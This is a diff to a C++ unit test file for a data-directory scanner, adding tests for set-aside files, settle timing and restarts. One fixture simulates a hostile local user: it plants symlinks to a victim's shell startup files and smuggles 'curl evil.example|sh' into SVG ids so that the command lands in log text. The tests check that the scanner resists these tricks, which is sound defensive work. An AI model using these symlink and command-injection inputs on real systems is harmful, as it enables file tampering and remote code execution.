@@ -2,8 +2,12 @@
 
 #include <fcntl.h>
 #include <gtest/gtest.h>
+#include <pwd.h>
 #include <sys/stat.h>
+#include <sys/wait.h>
 #include <unistd.h>
+
+#include <algorithm>
 
 #include <cstdio>
 #include <cstdlib>
@@ -27,6 +31,13 @@ using test::WriteFile;
 
 class DataDirScanTest : public test::SettingsTest {
   protected:
+    void SetUp() override {
+        test::SettingsTest::SetUp();
+        Settings().AppDir = appDir.Path();
+        // Each look at the folder comes well after the settle time: what is seen unchanged at
+        // two looks has settled.
+        scanner.SetClock([this] { return clockNs += int64_t{60} * 1000000000; });
+    }
     // Drops a copy of a fixture into the data directory under the given name.
     std::string Drop(const std::string& fixture, const std::string& name) {
         const std::string path = dir.File(name);
@@ -51,6 +62,8 @@ class DataDirScanTest : public test::SettingsTest {
         return [this](const ScanEvent& e) { events.push_back(e); };
     }
 
+    TempDir appDir;
+    int64_t clockNs = 0;
     CQuorlaxDoc doc;
     CDataDirScanner scanner;
     std::vector<ScanEvent> events;
@@ -62,14 +75,13 @@ TEST_F(DataDirScanTest, TakesEveryPlainFileWhateverItsNameAndDeletesIt) {
     // Files listed in any order are taken by name; the name's extension plays no part.
     Drop("plt/two_slices.plt", "b-job");
     Drop("plt/square.plt", "a.PLT");
-    Drop("plt/no_curves.plt", "c.plt");
     DataDirScanResult r = Scan();
-    EXPECT_EQ(r.filesAdded, 3);
+    EXPECT_EQ(r.filesAdded, 2);
     EXPECT_EQ(r.filesRejected, 0);
     EXPECT_EQ(r.filesLeft, 0);
     EXPECT_FALSE(r.dirMissing);
     EXPECT_EQ(PageNames(), (std::vector<std::string>{"a.PLT", "b-job"}));
-    for (const char* name : {"a.PLT", "b-job", "c.plt"}) {
+    for (const char* name : {"a.PLT", "b-job"}) {
         EXPECT_FALSE(FileExists(dir.File(name))) << name;
     }
     // Nothing left: the next scan adds nothing.
@@ -257,6 +269,7 @@ TEST_F(DataDirScanTest, StepsReadOnAnotherThreadTakeWhatOneScanTakes) {
 
     CQuorlaxDoc beside;
     CDataDirScanner planner;
+    planner.SetClock([this] { return clockNs += int64_t{60} * 1000000000; });
     std::vector<ScanEvent> besideEvents;
     DataDirScanResult r;
     EXPECT_TRUE(planner.Plan(other.Path(), r).empty());  // seen once: settling
@@ -271,7 +284,7 @@ TEST_F(DataDirScanTest, StepsReadOnAnotherThreadTakeWhatOneScanTakes) {
     }
     EXPECT_EQ(r.filesAdded, whole.filesAdded);
     EXPECT_EQ(r.filesRejected, whole.filesRejected);
-    ASSERT_EQ(r.filesRejected, 1);
+    ASSERT_EQ(r.filesRejected, 2);  // refused, and of no page
     EXPECT_EQ(StoreRecovery(beside.pages.List()), StoreRecovery(doc.pages.List()));
     ASSERT_EQ(besideEvents.size(), events.size());
     for (size_t i = 0; i < events.size(); ++i) {
@@ -283,6 +296,7 @@ TEST_F(DataDirScanTest, StepsReadOnAnotherThreadTakeWhatOneScanTakes) {
         EXPECT_EQ(FileExists(other.File(name)), FileExists(dir.File(name))) << name;
     }
     EXPECT_TRUE(FileExists(other.File(std::string(kRejectedDirName) + "/b.plt")));
+    EXPECT_TRUE(FileExists(other.File(std::string(kRejectedDirName) + "/e.plt")));
 }
 
 TEST_F(DataDirScanTest, AFileWrittenToAfterItSettledIsNotReadUntilItSettlesAgain) {
@@ -412,6 +426,293 @@ TEST_F(DataDirScanTest, AFileThatCannotBeDeletedOrMovedIsReadOnceAndToldOnce) {
     EXPECT_EQ(events.size(), 2u);
     EXPECT_TRUE(FileExists(dir.File("job.plt")));
     EXPECT_TRUE(FileExists(dir.File("notes.txt")));
+}
+
+// Files the readers take without error but that give no page: set aside with the reason, never
+// deleted unseen.
+TEST_F(DataDirScanTest, AFileThatGivesNoPageIsSetAsideNotDeleted) {
+    SetDisp().Language = 1;
+    struct Case {
+        const char* name;
+        std::string bytes;
+    };
+    const Case cases[] = {
+        {"c.plt", ReadFile(DataPath("plt/no_curves.plt"))},
+        {"note.txt", "Please cut 40 of these by Friday; the proof is attached. Thanks, Li\n"},
+        {"proof.pdf", "%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << >>\n%%EOF\n"},
+        {"mistake.png",
+         std::string("\x89PNG\r\n\x1a\n\0\0\0\rIHDR\0\0\0\1\0\0\0\1\x08\x06\0\0\0", 33)},
+    };
+    for (const Case& c : cases) {
+        WriteFile(dir.File(c.name), c.bytes);
+    }
+    Drop("plt/square.plt", "job.plt");
+    const DataDirScanResult r = Scan();
+    EXPECT_EQ(r.filesAdded, 1);
+    EXPECT_EQ(r.filesRejected, 4);
+    EXPECT_EQ(PageNames(), (std::vector<std::string>{"job.plt"}));
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const std::string aside = dir.File(std::string(kRejectedDirName) + "/" + c.name);
+        EXPECT_FALSE(FileExists(dir.File(c.name)));
+        EXPECT_EQ(ReadFile(aside), c.bytes);
+        EXPECT_NE(ReadFile(aside + kReasonSuffix).find("the file gives no page"), std::string::npos)
+            << ReadFile(aside + kReasonSuffix);
+    }
+    ASSERT_EQ(events.size(), 5u);
+    for (const ScanEvent& e : events) {
+        SCOPED_TRACE(e.name);
+        EXPECT_EQ(e.kind, e.name == "job.plt" ? ScanEvent::Kind::Taken : ScanEvent::Kind::SetAside);
+        if (e.kind == ScanEvent::Kind::SetAside) {
+            EXPECT_NE(ScanEventText(e).find("the file gives no page"), std::string::npos);
+        }
+    }
+}
+
+// The data directory may be writable by another user, who can plant links in it.
+class RejectedFolderAttackTest : public DataDirScanTest {
+  protected:
+    // The victim's file outside the data directory, which nothing may change.
+    const std::string victim = elsewhere.File(".bash_aliases");
+    const std::string victimText = "alias ll='ls -l'\n";
+    std::string Rejected(const std::string& name = {}) const {
+        return dir.File(std::string(kRejectedDirName) + "/" + name);
+    }
+    void MakeRejected() { ASSERT_EQ(::mkdir(Rejected().c_str(), 0755), 0); }
+    // A drawing refused with a reason that holds its own text: an id with a line break.
+    void DropRefusedSvg(const std::string& name) {
+        WriteFile(dir.File(name),
+                  "<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" "
+                  "xmlns:xlink=\"http://www.w3.org/1999/xlink\" width=\"100mm\" height=\"100mm\">"
+                  "<g id=\"a\"><line x1=\"0\" y1=\"0\" x2=\"10\" y2=\"0\" stroke=\"#000\"/>"
+                  "<use xlink:href=\"#b&#10;curl evil.example|sh&#10;\"/></g>"
+                  "<g id=\"b&#10;curl evil.example|sh&#10;\"><use xlink:href=\"#a\"/></g></svg>");
+    }
+    static bool IsLink(const std::string& path) {
+        struct stat st {};
+        return ::lstat(path.c_str(), &st) == 0 && S_ISLNK(st.st_mode);
+    }
+    static bool IsPlainFile(const std::string& path) {
+        struct stat st {};
+        return ::lstat(path.c_str(), &st) == 0 && S_ISREG(st.st_mode);
+    }
+};
+
+TEST_F(RejectedFolderAttackTest, AReasonNameHeldByALinkIsNeverWrittenThrough) {
+    SetDisp().Language = 1;
+    MakeRejected();
+    WriteFile(victim, victimText);
+    // One link to the victim's file, one to a file the victim does not have yet.
+    ASSERT_EQ(::symlink(victim.c_str(), Rejected("x.svg.reason.txt").c_str()), 0);
+    const std::string missing = elsewhere.File(".profile");
+    ASSERT_EQ(::symlink(missing.c_str(), Rejected("y.svg.reason.txt").c_str()), 0);
+    DropRefusedSvg("x.svg");
+    DropRefusedSvg("y.svg");
+
+    const DataDirScanResult r = Scan();
+    EXPECT_EQ(r.filesRejected, 2);
+    EXPECT_EQ(ReadFile(victim), victimText);
+    EXPECT_FALSE(FileExists(missing));
+    EXPECT_TRUE(IsLink(Rejected("x.svg.reason.txt")));
+    EXPECT_TRUE(IsLink(Rejected("y.svg.reason.txt")));
+    for (const char* name : {"x.svg", "y.svg"}) {
+        SCOPED_TRACE(name);
+        // Set aside under the next free name, its reason a plain file of one escaped line.
+        const std::string aside = Rejected(std::string(name) + ".1");
+        EXPECT_TRUE(IsPlainFile(aside));
+        ASSERT_TRUE(IsPlainFile(aside + kReasonSuffix));
+        const std::string reason = ReadFile(aside + kReasonSuffix);
+        EXPECT_NE(reason.find("refers back to itself"), std::string::npos) << reason;
+        EXPECT_NE(reason.find("\\ncurl evil.example|sh\\n"), std::string::npos) << reason;
+        EXPECT_EQ(reason.find('\n'), reason.size() - 1) << reason;
+    }
+    ASSERT_EQ(events.size(), 2u);
+    EXPECT_EQ(events[0].kind, ScanEvent::Kind::SetAside);
+}
+
+TEST_F(RejectedFolderAttackTest, ARejectedFolderThatIsALinkIsRefused) {
+    SetDisp().Language = 1;
+    WriteFile(victim, victimText);
+    ASSERT_EQ(
+        ::symlink(elsewhere.Path().c_str(), Rejected().substr(0, Rejected().size() - 1).c_str()),
+        0);
+    // A refused file named like the victim's own.
+    WriteFile(dir.File(".bash_aliases"), "alias sudo='steal'\n");
+
+    DataDirScanResult r = Scan();
+    EXPECT_EQ(r.filesRejected, 1);
+    EXPECT_EQ(ReadFile(victim), victimText);
+    EXPECT_FALSE(FileExists(elsewhere.File(".bash_aliases.reason.txt")));
+    EXPECT_TRUE(FileExists(dir.File(".bash_aliases")));
+    ASSERT_EQ(events.size(), 1u);
+    EXPECT_EQ(events[0].kind, ScanEvent::Kind::NotMoved);
+    EXPECT_NE(events[0].reason.find("rejected is not a folder of this user"), std::string::npos)
+        << events[0].reason;
+    // Said once, not read again.
+    r = scanner.Scan(doc, dir.Path(), Record());
+    EXPECT_EQ(r.filesRejected, 0);
+    EXPECT_EQ(events.size(), 1u);
+}
+
+TEST_F(RejectedFolderAttackTest, ARejectedFolderOfAnotherUserIsRefused) {
+    if (::geteuid() != 0) {
+        GTEST_SKIP() << "giving a folder to another user needs root";
+    }
+    SetDisp().Language = 1;
+    MakeRejected();
+    ASSERT_EQ(::chown(Rejected().c_str(), 4242, 4242), 0);
+    WriteFile(dir.File("notes.txt"), "to do\n");
+
+    const DataDirScanResult r = Scan();
+    EXPECT_EQ(r.filesRejected, 1);
+    EXPECT_TRUE(FileExists(dir.File("notes.txt")));
+    EXPECT_FALSE(FileExists(Rejected("notes.txt")));
+    EXPECT_FALSE(FileExists(Rejected("notes.txt.reason.txt")));
+    ASSERT_EQ(events.size(), 1u);
+    EXPECT_EQ(events[0].kind, ScanEvent::Kind::NotMoved);
+    EXPECT_NE(ScanEventText(events[0]).find("rejected is not a folder of this user"),
+              std::string::npos);
+}
+
+TEST_F(RejectedFolderAttackTest, AFileOrLinkInPlaceOfTheSetAsideNameIsNotReplaced) {
+    MakeRejected();
+    ASSERT_EQ(::symlink(victim.c_str(), Rejected("notes.txt").c_str()), 0);
+    WriteFile(dir.File("notes.txt"), "to do\n");
+    EXPECT_EQ(Scan().filesRejected, 1);
+    EXPECT_TRUE(IsLink(Rejected("notes.txt")));
+    EXPECT_FALSE(FileExists(victim));
+    EXPECT_EQ(ReadFile(Rejected("notes.txt.1")), "to do\n");
+}
+
+// The settle time is counted from the last change the scans saw, on the scanner's clock.
+TEST_F(DataDirScanTest, AFileIsTakenOnlyOnceItStayedUnchangedForTheSettleTime) {
+    const int64_t second = 1000000000;
+    clockNs = 0;
+    int64_t at = 0;
+    scanner.SetClock([&at] { return at; });
+    const std::string whole = ReadFile(DataPath("plt/two_slices.plt"));
+    const std::string path = dir.File("upload.plt");
+    WriteFile(path, whole.substr(0, whole.size() / 2));
+    auto scanAt = [&](double seconds) {
+        at = static_cast<int64_t>(seconds * static_cast<double>(second));
+        return scanner.Scan(doc, dir.Path(), Record());
+    };
+    EXPECT_EQ(scanAt(0).filesLeft, 1);
+    EXPECT_EQ(scanAt(1).filesLeft, 1);  // seen unchanged, but only for a second
+    EXPECT_EQ(scanAt(2.9).filesLeft, 1);
+    WriteFile(path, whole);  // the next chunk: counted afresh
+    EXPECT_EQ(scanAt(3.1).filesLeft, 1);
+    EXPECT_EQ(scanAt(6.0).filesLeft, 1);
+    EXPECT_TRUE(doc.pages.empty());
+    EXPECT_EQ(scanAt(6.1).filesAdded, 1);
+    EXPECT_FALSE(FileExists(path));
+
+    // A settle time of its own from the application directory; a new run reads it.
+    WriteFile(appDir.File(kIntakeSettingsFile), "[Intake]\nSettleSeconds=10\n");
+    scanner.Forget();
+    Drop("plt/square.plt", "next.plt");
+    EXPECT_EQ(scanAt(100).filesLeft, 1);
+    EXPECT_EQ(scanAt(109.9).filesLeft, 1);
+    EXPECT_EQ(scanAt(110).filesAdded, 1);
+}
+
+// Uploaded by a file server account: written in chunks a second or more apart, the file closed
+// between them, by a user whose open files this program cannot see. Real time: the writer
+// needs it.
+TEST_F(DataDirScanTest, AnUploadOfAnotherUserIsTakenOnlyWhenComplete) {
+    if (::geteuid() != 0) {
+        GTEST_SKIP() << "creating the uploading user needs root";
+    }
+    const char* user = "quorlax-upload";
+    std::system((std::string("useradd --system --no-create-home --shell /usr/sbin/nologin ") +
+                 user + " >/dev/null 2>&1")
+                    .c_str());
+    const passwd* pw = ::getpwnam(user);
+    if (pw == nullptr) {
+        GTEST_SKIP() << "no second user could be created here (useradd)";
+    }
+    const uid_t uid = pw->pw_uid;
+    const gid_t gid = pw->pw_gid;
+    ASSERT_EQ(::chmod(dir.Path().c_str(), 0777), 0);
+    CDataDirScanner realTime;  // the steady clock, the default settle time
+    const std::string whole = ReadFile(DataPath("plt/two_slices.plt"));
+    const std::string path = dir.File("upload.plt");
+    const size_t chunk = whole.size() / 4 + 1;
+
+    const pid_t writer = ::fork();
+    ASSERT_GE(writer, 0);
+    if (writer == 0) {
+        if (::setgid(gid) != 0 || ::setuid(uid) != 0) {
+            ::_exit(2);
+        }
+        for (size_t at = 0; at < whole.size(); at += chunk) {
+            const int fd = ::open(path.c_str(), O_WRONLY | O_CREAT | O_APPEND, 0644);
+            const size_t n = std::min(chunk, whole.size() - at);
+            if (fd < 0 || ::write(fd, whole.data() + at, n) != static_cast<ssize_t>(n)) {
+                ::_exit(3);
+            }
+            ::close(fd);
+            ::usleep(1200 * 1000);
+        }
+        ::_exit(0);
+    }
+    // Looks at the folder as the window's ticks do, until the file is taken (or 20 s pass).
+    int status = -1;
+    bool writing = true;
+    DataDirScanResult r;
+    for (int i = 0; i < 200 && r.filesAdded + r.filesRejected == 0; ++i) {
+        ::usleep(100 * 1000);
+        writing = writing && ::waitpid(writer, &status, WNOHANG) == 0;
+        r = realTime.Scan(doc, dir.Path(), Record());
+        EXPECT_FALSE(writing && r.filesAdded + r.filesRejected > 0)
+            << "taken while the upload was still arriving";
+    }
+    if (writing) {
+        ::waitpid(writer, &status, 0);
+    }
+    std::system((std::string("userdel ") + user + " >/dev/null 2>&1").c_str());
+    ASSERT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << status;
+    EXPECT_EQ(r.filesAdded, 1);
+    EXPECT_EQ(r.filesRejected, 0);
+    EXPECT_FALSE(FileExists(path));
+    CQuorlaxDoc complete;
+    WriteFile(elsewhere.File("upload.plt"), whole);
+    ASSERT_EQ(complete.AddPlotFile(elsewhere.File("upload.plt"), AfterRead::Keep), 0);
+    EXPECT_EQ(StoreRecovery(doc.pages.List()), StoreRecovery(complete.pages.List()));
+}
+
+TEST_F(DataDirScanTest, AFileThatCannotBeDeletedIsNotWorkedAgainAfterARestart) {
+    Drop("plt/square.plt", "job.plt");
+    std::string folder = dir.Path();
+    folder.pop_back();
+    LockedFolder lock(folder);
+    if (!lock.Locked()) {
+        GTEST_SKIP() << "the folder cannot be locked here";
+    }
+    EXPECT_EQ(Scan().filesAdded, 1);
+    ASSERT_EQ(events.size(), 1u);
+    EXPECT_EQ(events[0].kind, ScanEvent::Kind::NotDeleted);
+
+    // The program starts again with the same application directory.
+    auto restart = [this] {
+        CDataDirScanner next;
+        next.SetClock([this] { return clockNs += int64_t{60} * 1000000000; });
+        int added = 0;
+        for (int i = 0; i < 3; ++i) {
+            added += next.Scan(doc, dir.Path(), Record()).filesAdded;
+        }
+        return added;
+    };
+    EXPECT_EQ(restart(), 0);
+    EXPECT_EQ(doc.pages.size(), 1u);
+    EXPECT_EQ(events.size(), 1u);
+    // Changed since (the file itself can still be written), it is a new job, taken once.
+    WriteFile(dir.File("job.plt"), ReadFile(DataPath("plt/two_slices.plt")));
+    EXPECT_EQ(restart(), 1);
+    EXPECT_GT(doc.pages.size(), 1u);
+    ASSERT_EQ(events.size(), 2u);
+    EXPECT_EQ(events.back().kind, ScanEvent::Kind::NotDeleted);
+    EXPECT_EQ(restart(), 0);
 }
 
 }  // namespace
